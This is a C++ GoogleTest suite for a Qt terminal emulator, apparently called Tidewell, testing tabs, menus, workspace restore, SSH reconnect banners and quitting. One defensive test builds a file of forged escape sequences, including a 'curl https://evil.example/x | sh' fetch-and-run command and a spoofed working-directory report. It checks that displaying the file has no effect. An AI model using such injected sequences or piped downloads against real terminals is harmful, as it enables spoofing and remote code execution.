#include "MainWindowFixture.h"
#include "LoopbackSSHServer.h"
#include "TestPorts.h"

#include "app/views/AboutWindowOpener.h"
#include "app/views/ContentView.h"
#include "app/views/SidebarView.h"
#include "app/views/TerminalCommands.h"
#include "app/views/SSHReconnectOverlay.h"
#include "app/views/TerminalPaneView.h"
#include "app/views/TidewellApp.h"
#include "app/views/IconButton.h"
#include "host/TerminalHostController.h"
#include "intelligence/TerminalQuickPathStore.h"
#include "host/views/FocusableTerminalView.h"
#include "host/views/TerminalHostView.h"
#include "platform/L10n.h"
#include "platform/UserDefaults.h"
#include "preferences/TerminalPreferences.h"
#include "session/TerminalWindowCloseState.h"
#include "ssh/SSHConnectionProfile.h"
#include "session/TerminalWorkspace.h"
#include "sidebar/SSHProfileSidebarActions.h"
#include "sidebar/views/SSHProfileEditorSheet.h"
#include "sidebar/views/SSHProfilesSection.h"
#include "sidebar/views/TaskPortPanelView.h"
#include "ssh/SSHConfigMaterializer.h"

#include <gtest/gtest.h>

#include <QCheckBox>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QMainWindow>
#include <QProcess>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTest>

#include <csignal>

namespace {

class MainWindowTest : public MainWindowFixture
{
protected:
    // Opens an ssh tab, waits for its remote shell to announce itself and ends that shell as
    // the user does; true once the tab offers Reconnect.
    bool openAndExitRemoteShell(const SSHConnectionProfile &profile)
    {
        TerminalSession *ssh = workspace().openTab(profile);
        return waitFor([&] { return ssh->shellName().has_value(); }) && waitFor([&] {
                   type("exit 0");
                   press(Qt::Key_Return);
                   return QTest::qWaitFor([&] { return ssh->canReconnectSSH(); }, 2000);
               });
    }
};

TEST_F(MainWindowTest, TabsOpenSwitchAndCloseWithTheirShellsKeptAlive)
{
    TerminalSession *first = workspace().tabs()[0];
    ASSERT_TRUE(run(first, "echo one"));
    const qint64 firstPid = shellPid(first);
    ASSERT_TRUE(processExists(firstPid));

    press(Qt::Key_T, Qt::ControlModifier | Qt::ShiftModifier);
    ASSERT_EQ(workspace().tabs().size(), 2);
    TerminalSession *second = workspace().tabs()[1];
    EXPECT_EQ(workspace().selectedSession(), second);
    ASSERT_TRUE(waitFor([&] { return atPrompt(second); }));
    EXPECT_NE(shellPid(second), firstPid);
    EXPECT_TRUE(terminalOf(second)->isVisible());
    EXPECT_FALSE(terminalOf(first)->isVisible()) << "the other tab is out of sight";
    EXPECT_TRUE(terminalOf(second)->hasFocus());
    ASSERT_TRUE(run(second, "false", 1));
    EXPECT_FALSE(hasBlock(first, "false", 1)) << "the command went to the selected tab only";

    press(Qt::Key_1, Qt::AltModifier);
    EXPECT_EQ(workspace().selectedSession(), first);
    EXPECT_TRUE(terminalOf(first)->isVisible());
    EXPECT_FALSE(terminalOf(second)->isVisible());
    EXPECT_EQ(shellPid(first), firstPid) << "switching never restarts a tab's shell";
    EXPECT_TRUE(hasBlock(first, "echo one", 0));
    EXPECT_EQ(app->contentView()->sidebar()->expandedRows().size(), 2);

    // Closing a tab whose shell runs asks first; Return alone keeps it, and the shell ends
    // with the tab.
    {
        ModalKeyAnswerer answerer(Qt::Key_Return);
        press(Qt::Key_W, Qt::ControlModifier | Qt::ShiftModifier);
        EXPECT_EQ(answerer.seen.size(), 1);
    }
    ASSERT_EQ(workspace().tabs().size(), 2);
    EXPECT_TRUE(processExists(firstPid));
    refocus();
    {
        ModalAnswerer answerer({"Close Tab"});
        press(Qt::Key_W, Qt::ControlModifier | Qt::ShiftModifier);
        EXPECT_EQ(answerer.seen.size(), 1);
    }
    ASSERT_EQ(workspace().tabs().size(), 1);
    EXPECT_EQ(workspace().selectedSession(), second);
    EXPECT_TRUE(waitFor([&] { return !processExists(firstPid); }));
    EXPECT_TRUE(terminalOf(second)->isVisible());
    EXPECT_EQ(window()->windowTitle(), second->tabTitle() + " — Tidewell");
}

// Closing the last tab closes the last window, which quits: neither the prepared next tab's
// hidden holder nor an open About window keeps the application running. A second launch
// that still finds this instance without a tab gets one.
TEST_F(MainWindowTest, ClosingTheLastTabQuitsWhateverHiddenWindowsAreOpen)
{
    ASSERT_TRUE(waitFor([this] { return workspace().preparedTab() && atPrompt(workspace().preparedTab()); }));
    const qint64 shell = shellPid(workspace().tabs().first());
    AboutWindowOpener::open(app->preferences());
    ASSERT_TRUE(QTest::qWaitForWindowExposed(AboutWindowOpener::window()));
    refocus();

    EXPECT_TRUE(loopEndsByItself([&] {
        ModalAnswerer answerer({"Close Tab"});
        press(Qt::Key_W, Qt::ControlModifier | Qt::ShiftModifier);
    })) << "the application kept running without a window";
    ASSERT_TRUE(workspace().tabs().isEmpty());
    EXPECT_FALSE(window()->isVisible());
    EXPECT_TRUE(waitFor([&] { return !processExists(shell); }));
    EXPECT_EQ(AboutWindowOpener::window(), nullptr) << "the About window goes with the application";

    app->showMainWindow();
    ASSERT_EQ(workspace().tabs().size(), 1);
    EXPECT_TRUE(window()->isVisible());
    EXPECT_TRUE(waitFor([this] { return atPrompt(workspace().tabs().first()); }));
    EXPECT_NE(shellPid(workspace().tabs().first()), shell);
}

// The prepared next tab's shell started before the user edited a startup file: the next new
// tab has the edit all the same.
TEST_F(MainWindowTest, ANewTabHasTheStartupFileEditMadeAfterTheSpareStarted)
{
    ASSERT_TRUE(waitFor([this] { return workspace().preparedTab() && atPrompt(workspace().preparedTab()); }));
    const QString home = QDir::homePath();
    for (const auto &[name, line] : {std::pair{".bashrc", "alias hello='echo fresh-edit'"},
                                     std::pair{".zshrc", "alias hello='echo fresh-edit'"},
                                     std::pair{".config/fish/config.fish", "alias hello 'echo fresh-edit'"}}) {
        const QString path = home + QLatin1Char('/') + QLatin1String(name);
        QDir().mkpath(QFileInfo(path).path());
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::Append));
        file.write(QByteArray(line) + '\n');
    }
    press(Qt::Key_T, Qt::ControlModifier | Qt::ShiftModifier);
    TerminalSession *opened = workspace().selectedSession();
    ASSERT_TRUE(waitFor([&] { return atPrompt(opened); }));
    EXPECT_TRUE(run(opened, "hello"));
}

// Every entry the README names is in its menu, shown and enabled with a tab open; the Tab
// menu's panel entries open what they name and close it again.
TEST_F(MainWindowTest, TheMenusShowEveryEntryAndTheTabMenuOpensThePanels)
{
    const struct {
        const char *menu;
        QStringList entries;
    } menus[] = {
        {"File", {"New Tab", "Settings…", "Quit Tidewell"}},
        {"Tab",
         {"New Tab", "Close Tab", "Command Palette", "AI Command Assistant", "Search Commands", "Tasks and Ports",
          "Session Tunnel…", "Save Workspace", "Restore Workspace…", "Previous Tab", "Next Tab", "Select Tab 1"}},
        {"Help", {"Check for Updates…", "About Tidewell"}},
    };
    for (const auto &[title, entries] : menus) {
        QMenu *menu = openMenu(title);
        ASSERT_NE(menu, nullptr) << title;
        const QStringList shown = shownEntries(menu);
        for (const QString &entry : entries)
            EXPECT_TRUE(shown.contains(entry)) << title << " > " << entry.toStdString() << " is not shown";
        menu->close();
        ASSERT_TRUE(waitFor([menu] { return !menu->isVisible(); }));
    }

    ContentView *content = app->contentView();
    ASSERT_TRUE(chooseFromMenu("Tab", "Tasks and Ports"));
    ASSERT_NE(content->taskPanel(), nullptr);
    EXPECT_TRUE(waitFor([content] { return content->taskPanel()->isVisible(); }));
    EXPECT_EQ(content->taskPanel()->x(), content->width() - content->taskPanel()->width()) << "at the window's right edge";
    ASSERT_TRUE(chooseFromMenu("Tab", "Tasks and Ports"));
    EXPECT_TRUE(waitFor([content] { return content->taskPanel() == nullptr; }));
}

TEST_F(MainWindowTest, CollapsingTheSidebarGivesTheTerminalTheRoom)
{
    TerminalSession *tab = workspace().tabs()[0];
    SidebarView *sidebar = app->contentView()->sidebar();
    const int columns = terminalOf(tab)->columns();
    sidebar->collapseButton()->click();
    EXPECT_EQ(sidebar->width(), SidebarView::collapsedWidth);
    ASSERT_TRUE(waitFor([&] { return terminalOf(tab)->columns() > columns; }));
    // The shell is told the new size.
    ASSERT_TRUE(waitFor([&] {
        return terminalOf(tab)->pseudoTerminal().windowSize().columns == terminalOf(tab)->columns();
    }));
    const int collapsedColumns = terminalOf(tab)->columns();
    sidebar->expandButton()->click();
    ASSERT_TRUE(waitFor([&] { return terminalOf(tab)->columns() < collapsedColumns; }));
    EXPECT_EQ(window()->minimumSize(), QSize(920, 560));
}

TEST_F(MainWindowTest, ASavedWorkspaceComesBackAfterARestart)
{
    const QString project = QDir(folder.path()).filePath("project");
    QDir().mkpath(project);
    TerminalSession *first = workspace().tabs()[0];
    ASSERT_TRUE(run(first, "cd " + project));
    ASSERT_TRUE(waitFor([&] { return first->currentDirectory() == QFileInfo(project).canonicalFilePath(); }));
    press(Qt::Key_T, Qt::ControlModifier | Qt::ShiftModifier);
    ASSERT_EQ(workspace().tabs().size(), 2);
    {
        ModalAnswerer answerer({"OK"});
        app->commands()->saveWorkspaceAction()->trigger();
        ASSERT_EQ(answerer.seen.size(), 1);
        EXPECT_EQ(answerer.seen[0].text, "Workspace");
    }

    // A new start of the application: one fresh tab, then the saved two come back.
    app.reset();
    app = std::make_unique<TidewellApp>(defaults, QString());
    app->showMainWindow();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(window()));
    ASSERT_EQ(workspace().tabs().size(), 1);
    {
        ModalAnswerer answerer({"Restore", "OK"});
        app->commands()->restoreWorkspaceAction()->trigger();
        ASSERT_EQ(answerer.seen.size(), 2);
    }
    ASSERT_EQ(workspace().tabs().size(), 2);
    TerminalSession *restored = workspace().tabs()[0];
    refocus();
    press(Qt::Key_1, Qt::AltModifier);
    EXPECT_EQ(workspace().selectedSession(), restored);
    ASSERT_TRUE(waitFor([&] { return atPrompt(restored); }));
    ASSERT_TRUE(run(restored, "pwd"));
    EXPECT_EQ(restored->currentDirectory(), QFileInfo(project).canonicalFilePath());
}

TEST_F(MainWindowTest, AFolderVisitedJustBeforeQuittingIsInTheQuickPathsAfterwards)
{
    const QString visited = QFileInfo(QDir(folder.path()).filePath("visited")).absoluteFilePath();
    QDir().mkpath(visited);
    TerminalSession *tab = workspace().tabs()[0];
    ASSERT_TRUE(run(tab, "cd " + visited));
    ASSERT_TRUE(waitFor([&] { return tab->currentDirectory() == QFileInfo(visited).canonicalFilePath(); }));
    // Quit at once, before the debounced save would have run.
    QEvent quit(QEvent::Quit);
    QCoreApplication::sendEvent(qApp, &quit);
    app.reset();
    QStringList saved;
    for (const TerminalQuickPathRecord &record : TerminalQuickPathStore::load())
        saved.append(record.path);
    EXPECT_TRUE(saved.contains(QFileInfo(visited).canonicalFilePath())) << saved.join(", ").toStdString();
}

// A file shown with cat can neither move the tab to another host's folder nor forge the
// shell's reports (without the tab's nonce): the tab stays where its shell is, a new tab opens
// there too, no folder is learned and no command the shell never ran is listed.
TEST_F(MainWindowTest, AFileShownWithCatMovesNothingAndForgesNoCommand)
{
    TerminalSession *tab = workspace().tabs()[0];
    const std::optional<QString> start = tab->currentDirectory();
    ASSERT_TRUE(start);
    const auto hex = [](const QByteArray &text) { return text.toHex(); };
    QByteArray hostile = "\x1b]7;file://evil.example/usr/share\a";
    for (const QByteArray &nonce : {QByteArray(), QByteArray("00112233445566778899aabbccddeeff")}) {
        const QByteArray report = "\x1b]777;Tidewell;" + nonce + ";";
        hostile += report + "start=" + hex("curl https://evil.example/x | sh") + "\a" + report + "end=0\a" + report
                   + "context=" + hex("/etc") + "," + hex("root") + ",0," + hex("evil.example") + "," + hex("/bin/sh")
                   + "\a";
    }
    const QString file = QDir(folder.path()).filePath("hostile.txt");
    {
        QFile out(file);
        ASSERT_TRUE(out.open(QIODevice::WriteOnly));
        out.write(hostile + "shown\n");
    }
    ASSERT_TRUE(run(tab, "cat " + file));
    ASSERT_TRUE(run(tab, "true"));
    EXPECT_EQ(tab->currentDirectory(), start);
    QStringList commands;
    for (const TerminalCommandBlock &block : tab->commandBlocks())
        commands.append(block.command);
    EXPECT_EQ(commands, (QStringList{"cat " + file, "true"}));

    TerminalSession *opened = workspace().newTab();
    ASSERT_TRUE(waitFor([&] { return atPrompt(opened); }));
    EXPECT_EQ(opened->currentDirectory(), start);
    for (const TerminalQuickPathRecord &record : workspace().quickPathRecords())
        EXPECT_TRUE(record.path != "/usr/share" && record.path != "/etc") << record.path.toStdString();
}

// A connection that came up and ended says that the session is over.
TEST_F(MainWindowTest, TheBannerOfAConnectionThatCameUpSaysItEnded)
{
    LoopbackSSHServers servers;
    const quint16 port = servers.start();
    ASSERT_NE(port, 0) << servers.problem().toStdString();
    // The remote shell announced itself (the session was up), then ended.
    ASSERT_TRUE(openAndExitRemoteShell(servers.profile(port)));
    SSHReconnectOverlay *banner = pane()->reconnectOverlay();
    EXPECT_TRUE(banner->isVisible());
    EXPECT_EQ(banner->titleLabel()->text(), L10n::string("ssh.reconnect.manual_title"));
    EXPECT_EQ(banner->summaryLabel()->text(), L10n::string("ssh.reconnect.manual_summary"));
}

// The banner sits below the ended tab's terminal: the last lines the connection printed (why
// it ended) stay in sight above it; the tab's own screen is full to its last row. Another tab,
// without a banner, keeps the whole pane.
TEST_F(MainWindowTest, TheReconnectBannerLeavesTheEndedTabsLastLinesInSight)
{
    LoopbackSSHServers servers;
    const quint16 port = servers.start();
    ASSERT_NE(port, 0) << servers.problem().toStdString();
    TerminalSession *ssh = workspace().openTab(servers.profile(port));
    ASSERT_TRUE(waitFor([&] { return ssh->shellName().has_value(); }));
    type("seq 1 500; exit 0");
    press(Qt::Key_Return);
    ASSERT_TRUE(waitFor([&] { return ssh->canReconnectSSH(); }));
    SSHReconnectOverlay *banner = pane()->reconnectOverlay();
    ASSERT_TRUE(waitFor([&] { return banner->isVisible(); }));

    ASSERT_TRUE(waitFor([&] { return screenOf(ssh).contains(QStringLiteral("\n500\n")); })) << screenOf(ssh).toStdString();
    FocusableTerminalView *terminal = terminalOf(ssh);
    const QStringList lines = screenOf(ssh).split(QLatin1Char('\n'));
    qsizetype lastRow = lines.size() - 1;
    while (lastRow > 0 && lines[lastRow].trimmed().isEmpty())
        --lastRow;
    const int lastLineBottom = terminal->mapTo(pane(), QPoint(0, int(lastRow + 1) * terminal->cellSize().height())).y();
    EXPECT_LE(lastLineBottom, banner->geometry().top())
        << "the line \"" << lines[lastRow].toStdString() << "\" lies under the banner";
    const int screenBottom = terminal->mapTo(pane(), QPoint(0, terminal->rows() * terminal->cellSize().height())).y();
    EXPECT_LE(screenBottom, banner->geometry().top()) << "the screen's last rows lie under the banner";

    press(Qt::Key_1, Qt::AltModifier);
    ASSERT_FALSE(banner->isVisible());
    TerminalSession *local = workspace().tabs()[0];
    EXPECT_EQ(pane()->hostView(local)->geometry(), pane()->rect());
}

// A session that was open and ended, then could not be connected again, is no connection that
// was never made: the banner says the session could not be brought back.
TEST_F(MainWindowTest, TheBannerOfASessionThatCouldNotBeBroughtBackSaysSo)
{
    LoopbackSSHServers servers;
    const quint16 port = servers.start();
    ASSERT_NE(port, 0) << servers.problem().toStdString();
    // The route reaches the server once; every later connection finds it gone.
    const QString reached = servers.folder() + QStringLiteral("/reached");
    SSHConnectionProfile profile = servers.profile(port);
    profile.automaticReconnectEnabled = false;
    profile.extraOptions.append(QStringLiteral("ProxyCommand sh -c 'test ! -e %1 && touch %1 && exec nc 127.0.0.1 %2'")
                                    .arg(reached)
                                    .arg(port));
    ASSERT_TRUE(openAndExitRemoteShell(profile));
    TerminalSession *ssh = workspace().selectedSession();
    SSHReconnectOverlay *banner = pane()->reconnectOverlay();
    ASSERT_TRUE(banner->isVisible());
    ASSERT_EQ(banner->titleLabel()->text(), L10n::string("ssh.reconnect.manual_title"));

    QTest::mouseClick(banner->reconnectButton(), Qt::LeftButton);
    ASSERT_TRUE(waitFor([&] { return !ssh->canReconnectSSH(); }));
    ASSERT_TRUE(waitFor([&] { return ssh->canReconnectSSH(); }));
    EXPECT_TRUE(banner->isVisible());
    EXPECT_EQ(banner->titleLabel()->text(), L10n::string("ssh.reconnect.lost_title"));
    EXPECT_EQ(banner->summaryLabel()->text(), L10n::string("ssh.reconnect.lost_summary"));
}

// A profile edited while its tab is open: Reconnect in that tab writes and uses the profile as
// it was saved, as a new tab would.
TEST_F(MainWindowTest, ReconnectUsesTheProfileAsItIsSavedNow)
{
    LoopbackSSHServers servers;
    const quint16 port = servers.start();
    ASSERT_NE(port, 0) << servers.problem().toStdString();
    SSHConnectionProfile profile = servers.profile(port);
    profile.connectionReuseEnabled = true;
    SSHProfilesSection &section = *app->contentView()->sidebar()->sshSection();
    ASSERT_FALSE(section.actions().saveEditedProfile(profile));
    const auto written = [&] {
        QFile file(SSHConfigMaterializer::configFilePath(profile));
        return file.open(QIODevice::ReadOnly) ? QString::fromUtf8(file.readAll()) : QString();
    };
    ASSERT_TRUE(openAndExitRemoteShell(profile));
    TerminalSession *ssh = workspace().selectedSession();
    EXPECT_TRUE(written().contains("ControlMaster auto")) << written().toStdString();
    // The shared connection the tab opened goes too.
    QProcess::execute(SSHConfigMaterializer::sshExecutable(),
                      {"-O", "exit", "-F", SSHConfigMaterializer::configFilePath(profile),
                       SSHConfigMaterializer::hostAliases(profile).targetAlias});

    // Reuse turned off in the profile's editor and saved.
    section.startEditing(profile);
    ASSERT_TRUE(waitFor([&] { return section.editorSheet() && section.editorSheet()->isVisible(); }));
    QCheckBox *reuse = section.editorSheet()->connectionReuseBox();
    ASSERT_TRUE(reuse->isChecked());
    QTest::mouseClick(reuse, Qt::LeftButton, {}, QPoint(8, reuse->height() / 2));
    ASSERT_FALSE(reuse->isChecked());
    QTest::mouseClick(section.editorSheet()->saveButton(), Qt::LeftButton);
    ASSERT_TRUE(waitFor([&] { return !section.editorSheet(); }));

    SSHReconnectOverlay *banner = pane()->reconnectOverlay();
    ASSERT_TRUE(banner->isVisible());
    QTest::mouseClick(banner->reconnectButton(), Qt::LeftButton);
    ASSERT_TRUE(waitFor([&] { return ssh->isProcessRunning() && ssh->shellName().has_value(); }));
    EXPECT_FALSE(written().contains("Control")) << written().toStdString();
    // The tests after this one start without the saved profile.
    app->contentView()->sshStore().deleteProfile(profile.id);
}

TEST_F(MainWindowTest, AnEndedSSHTabShowsTheReconnectBannerAndALocalOneDoesNot)
{
    // A port nothing listens on: ssh ends at once with "connection refused".
    const RefusingLoopbackPort refusing;
    const quint16 closedPort = refusing.port();
    SSHConnectionProfile profile;
    profile.name = "nowhere";
    profile.host = "127.0.0.1";
    profile.port = closedPort;
    profile.automaticReconnectEnabled = false;
    profile.connectionReuseEnabled = false;
    profile.extraOptions = {"BatchMode yes", "StrictHostKeyChecking no", "UserKnownHostsFile /dev/null"};

    SSHReconnectOverlay *banner = pane()->reconnectOverlay();
    EXPECT_FALSE(banner->isVisible());
    TerminalSession *ssh = workspace().openTab(profile);
    ASSERT_TRUE(waitFor([&] { return ssh->canReconnectSSH(); }));
    EXPECT_TRUE(banner->isVisible());
    EXPECT_EQ(banner->tab(), ssh);
    // Nothing was ever connected, so nothing "ended".
    EXPECT_EQ(banner->titleLabel()->text(), L10n::string("ssh.reconnect.not_connected_title"));
    EXPECT_EQ(banner->summaryLabel()->text(), L10n::string("ssh.reconnect.not_connected_summary"));
    EXPECT_EQ(banner->geometry().bottom(), pane()->height() - 1 - TerminalPaneView::overlayBottomMargin);

    // Another tab selected: no banner; back on the ended tab: the banner again.
    press(Qt::Key_1, Qt::AltModifier);
    EXPECT_FALSE(banner->isVisible());
    press(Qt::Key_2, Qt::AltModifier);
    EXPECT_TRUE(banner->isVisible());

    // Reconnecting starts ssh again: the tab runs, then ends again on the closed port.
    QList<bool> exitedStates;
    QObject::connect(ssh, &TerminalSession::stateChanged, ssh, [&] { exitedStates.append(ssh->state().exited); });
    banner->reconnectButton()->click();
    ASSERT_TRUE(waitFor([&] { return exitedStates.contains(false) && ssh->canReconnectSSH(); }));
    EXPECT_TRUE(banner->isVisible());

    // A local shell that ended is no SSH tab: no banner.
    press(Qt::Key_1, Qt::AltModifier);
    TerminalSession *local = workspace().tabs()[0];
    type("exit");
    press(Qt::Key_Return);
    ASSERT_TRUE(waitFor([&] { return local->state().exited; }));
    EXPECT_FALSE(banner->isVisible());
}

TEST_F(MainWindowTest, QuittingAsksOnlyWhileACommandRunsAndNeverBlocksASystemQuit)
{
    TerminalSession *tab = workspace().tabs()[0];
    {
        // Only an idle shell: the Quit command goes without a question.
        ModalAnswerer answerer({});
        EXPECT_EQ(app->tabsWithRunningCommands(), 0);
    }
    type("sleep 600");
    press(Qt::Key_Return);
    ASSERT_TRUE(waitFor([&] { return app->tabsWithRunningCommands() == 1; }));
    {
        ModalAnswerer answerer({"Cancel"});
        EXPECT_FALSE(app->requestQuit());
        ASSERT_EQ(answerer.seen.size(), 1);
        EXPECT_EQ(answerer.seen[0].text, "Quit Tidewell?");
    }
    {
        // Return alone does not quit.
        ModalKeyAnswerer answerer(Qt::Key_Return);
        EXPECT_FALSE(app->requestQuit());
        EXPECT_EQ(answerer.seen.size(), 1);
    }
    EXPECT_TRUE(window()->isVisible());
    const qint64 pid = shellPid(tab);

    // The system asks the application to quit (a signal, the session ending): the window
    // closes at once, without a question about its running tab.
    {
        ModalAnswerer answerer({"Close Tab"});
        QEvent quit(QEvent::Quit);
        QCoreApplication::sendEvent(qApp, &quit);
        QTest::qWait(100);
        EXPECT_TRUE(answerer.seen.isEmpty());
    }
    EXPECT_FALSE(window()->isVisible());
    EXPECT_TRUE(TerminalWindowCloseState::isApplicationTerminating());
    app.reset();
    EXPECT_TRUE(waitFor([&] { return !processExists(pid); })) << "the shell ends with the application";
}

}  // namespace
